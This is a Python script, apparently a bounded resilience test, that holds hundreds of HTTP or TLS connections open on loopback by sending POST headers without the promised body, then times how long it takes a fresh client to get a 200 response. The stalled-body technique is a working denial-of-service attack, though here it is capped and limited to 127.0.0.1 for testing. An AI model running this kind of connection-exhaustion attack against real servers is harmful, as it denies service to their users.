#!/usr/bin/env python3
"""The stalled-body attack against one listener on loopback, bounded.

Opens CONNS connections to 127.0.0.1:PORT (TLS with --tls), each sending
"POST /v1/auth" with "Content-Length: 20" and no body, and keeps them open
without ever sending the body. Then, every 0.25 s, a new client asks
GET /v1/ver and notes the status it gets. Prints when the first new client
was answered 200 (seconds after the attack was in place), how many probes
were refused before, and how many attack connections the server had ended
by then. Stops at the first 200 or after --max seconds, whichever first,
and closes everything it opened.

  body_stall.py PORT [--tls] [--conns 1030] [--max 90]
"""
import argparse
import socket
import ssl
import sys
import time

ap = argparse.ArgumentParser()
ap.add_argument("port", type=int)
ap.add_argument("--tls", action="store_true")
ap.add_argument("--conns", type=int, default=1030)
ap.add_argument("--max", type=float, default=90.0)
a = ap.parse_args()
if a.conns > 5000 or a.max > 600:
    sys.exit("bounded: at most 5000 connections and 600 s")

ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE


def dial(timeout=5.0):
    s = socket.create_connection(("127.0.0.1", a.port), timeout=timeout)
    if a.tls:
        s = ctx.wrap_socket(s, server_hostname="127.0.0.1")
    return s


STALL = (b"POST /v1/auth HTTP/1.1\r\nHost: bench\r\nContent-Type: application/json\r\n"
         b"Content-Length: 20\r\n\r\n")
held = []
refused_at_start = 0
for _ in range(a.conns):
    try:
        s = dial()
        s.sendall(STALL)
        held.append(s)
    except (OSError, ssl.SSLError):
        refused_at_start += 1
t0 = time.monotonic()


def ended(s):
    """Whether the server has answered or closed this attack connection."""
    try:
        s.setblocking(False)
        s.recv(1)
        return True  # an answer, or the end of the stream
    except (ssl.SSLWantReadError, BlockingIOError):
        return False  # nothing yet (TLS: only session tickets)
    except (OSError, ssl.SSLError):
        return True


def probe():
    try:
        s = dial(timeout=3.0)
        s.settimeout(3.0)
        s.sendall(b"GET /v1/ver HTTP/1.1\r\nHost: bench\r\nConnection: close\r\n\r\n")
        got = b""
        while b"\r\n" not in got:
            chunk = s.recv(4096)
            if not chunk:
                break
            got += chunk
        s.close()
        line = got.split(b"\r\n", 1)[0].split()
        return int(line[1]) if len(line) >= 2 else 0
    except (OSError, ssl.SSLError, ValueError):
        return 0


statuses = {}
first_ok = None
while time.monotonic() - t0 < a.max:
    st = probe()
    statuses[st] = statuses.get(st, 0) + 1
    if st == 200:
        first_ok = time.monotonic() - t0
        break
    time.sleep(0.25)
gone = sum(1 for s in held if ended(s))
for s in held:
    try:
        s.close()
    except OSError:
        pass
kind = "TLS" if a.tls else "plain"
others = " ".join(f"{k or 'none'}x{v}" for k, v in sorted(statuses.items()) if k != 200)
if first_ok is None:
    print(f"{kind}: {len(held)} stalled connections open; no new client answered 200 within {a.max:.0f} s "
          f"(probes: {others}); attack connections ended by the server: {gone}")
else:
    print(f"{kind}: {len(held)} stalled connections open; first new client answered 200 after {first_ok:.1f} s "
          f"(probes before: {others or 'none'}); attack connections ended by the server: {gone}")
